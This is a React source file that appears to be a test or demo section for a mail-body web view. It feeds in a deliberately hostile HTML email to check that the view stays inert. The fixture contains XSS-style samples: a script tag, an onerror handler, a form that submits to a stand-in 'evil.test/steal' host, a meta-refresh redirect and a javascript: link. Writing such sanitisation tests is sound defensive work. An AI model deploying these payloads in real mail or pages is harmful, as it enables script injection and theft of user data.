import { useState } from 'react';
import { Text } from '../../components/Text';
import { AutoHeightWebView } from '../../components/mailBody/AutoHeightWebView';
import type { KitSection } from '../KitSection';

// A hostile mail: everything in it that could run, submit or move the page must stay inert;
// only its links report, each the way the app treats it.
const HOSTILE_MAIL = [
  '<h3 id="greeting">Hello from a sender</h3>',
  '<script>parent.document.title = "script ran"</script>',
  '<img id="broken" src="data:image/png;base64,AAAA" onerror="parent.document.title = \'handler ran\'">',
  '<form id="form" action="https://evil.test/steal"><input name="q" value="x"><button id="send-button">Send</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
  '<p><a id="link-script" href="javascript:parent.document.title=\'link ran\'">script link</a></p>',
  '<p><a id="link-web" href="https://example.test/page">web link</a></p>',
  '<p><a id="link-mail" href="mailto:a@b.co">mail link</a></p>',
  '<p><a id="link-mail-query" href="mailto:a@b.co?subject=x">mail link with a subject</a></p>',
  '<p><a id="link-app" href="brovik://x/login">app link</a></p>',
  '<p><a id="link-phone" href="TEL:+15550100">phone link</a></p>',
  '<div style="height: 300px; background: #e8eefc">a tall block</div>',
].join('\n');

function MailBodyDemo() {
  const [taps, setTaps] = useState<string[]>([]);
  const [loads, setLoads] = useState(0);
  const record = (entry: string) => setTaps((before) => [...before, entry]);
  return (
    <>
      <AutoHeightWebView
        html={HOSTILE_MAIL}
        onLoaded={() => setLoads((count) => count + 1)}
        emailPress={(address) => record(`compose ${address}`)}
        openURL={(url) => record(`open ${url}`)}
      />
      <Text testID="kit-mail-loads">{`loaded: ${loads}`}</Text>
      <Text testID="kit-mail-taps">{taps.join(' | ') || 'no taps'}</Text>
    </>
  );
}

export const section: KitSection = {
  id: 'mail-body',
  title: 'Mail body web view',
  order: 66,
  render: () => <MailBodyDemo />,
};
